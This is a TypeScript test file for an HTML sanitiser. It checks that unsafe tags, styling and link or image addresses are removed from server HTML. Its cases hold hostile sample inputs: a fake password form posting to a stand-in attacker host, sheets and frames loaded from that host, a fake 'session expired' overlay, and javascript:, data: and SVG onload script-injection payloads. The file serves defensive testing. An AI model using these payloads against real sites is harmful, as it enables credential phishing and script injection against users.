/*
 * Checks which tags, attributes and addresses of server HTML survive sanitizeServerHtml. The cases
 * pass a string through clean and query the resulting elements, so they don't depend on how the
 * sanitiser orders or quotes its output. Dropped tags, stripped styling, link addresses and
 * picture addresses are covered in turn.
 */
import { sanitizeServerHtml } from './sanitizeServerHtml';

/** The sanitised HTML parsed back, to ask what survived. */
function clean(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = sanitizeServerHtml(html);
  return box;
}

describe('sanitizeServerHtml', () => {
  it('keeps text, simple markup, pictures and safe links', () => {
    const box = clean(
      '<h2>Finals</h2><p>See <a href="https://vlm.example/finals">the bracket</a> or ' +
        '<a href="mailto:office@vlm.example">write</a>.</p><img src="https://cdn.example/p.jpg" alt="p">',
    );
    expect(box.querySelector('h2')?.textContent).toBe('Finals');
    expect([...box.querySelectorAll('a')].map((a) => a.getAttribute('href'))).toEqual([
      'https://vlm.example/finals',
      'mailto:office@vlm.example',
    ]);
    // The input has no rel; the sanitiser's hook adds it to each link.
    expect(box.querySelector('a')?.getAttribute('rel')).toBe('noopener noreferrer');
    expect(box.querySelector('img')?.getAttribute('src')).toBe('https://cdn.example/p.jpg');
  });

  it.each([
    ['a style sheet', '<style>#app{display:none}</style><p>x</p>', 'style'],
    ['an imported sheet', '<style>@import url(https://evil.example/a.css)</style>', 'style'],
    ['a linked sheet', '<link rel="stylesheet" href="https://evil.example/a.css">', 'link'],
    [
      'a planted sign-in form',
      '<form action="https://evil.example/steal"><input type="password" name="p"><button>Log in</button></form>',
      'form, input, button',
    ],
    ['a frame', '<iframe src="https://evil.example/"></iframe>', 'iframe'],
    ['a base address', '<base href="https://evil.example/">', 'base'],
  ])('drops %s', (_case, html, selector) => {
    expect(clean(html).querySelector(selector)).toBeNull();
  });

  it.each([
    [
      'a fixed-position notice',
      '<div style="position:fixed;inset:0;z-index:9999">Session expired</div>',
    ],
    ['a class of the app that positions', '<div class="navbar-fixed-top modal-backdrop">x</div>'],
  ])('keeps the text of %s but none of its styling', (_case, html) => {
    const element = clean(html).querySelector('div');
    // If the div itself were dropped, the optional chaining would give undefined, which fails
    // toBeTruthy and toBeNull alike.
    expect(element?.textContent).toBeTruthy();
    expect(element?.getAttribute('style')).toBeNull();
    expect(element?.getAttribute('class')).toBeNull();
  });

  // The parser drops the tab in the second row, leaving the javascript: scheme. The last two rows
  // have no scheme, and new URL without a base throws on them, so safeExternalUrl returns null.
  it.each([
    'javascript:alert(1)',
    'java\tscript:alert(1)',
    'data:text/html,<script>alert(1)</script>',
    'vbscript:x',
    '/dashboard',
    '//evil.example/x',
  ])('a link to %s keeps its text and loses its address', (href) => {
    const link = clean(`<a href="${href}">go</a>`).querySelector('a');
    expect(link?.textContent).toBe('go');
    expect(link?.hasAttribute('href')).toBe(false);
  });

  // Pictures have a narrower list than links, http and https only, so even an image data: address
  // loses its src.
  it.each(['javascript:alert(1)', 'data:image/svg+xml,<svg onload=alert(1)>', '/x.png'])(
    'a picture from %s is not loaded',
    (src) => {
      // Comparing with false, not just a falsy value, also proves that the img element is still
      // there.
      expect(clean(`<img src="${src}" alt="x">`).querySelector('img')?.hasAttribute('src')).toBe(
        false,
      );
    },
  );

  it.each([
    ['<img src="https://pics.example/a.jpg">', ''],
    ['<img src="https://pics.example/a.jpg" alt="Trophy night">', 'Trophy night'],
  ])('a picture %s is read by its own text, or as decoration', (html, alt) => {
    expect(clean(html).querySelector('img')?.getAttribute('alt')).toBe(alt);
  });
});
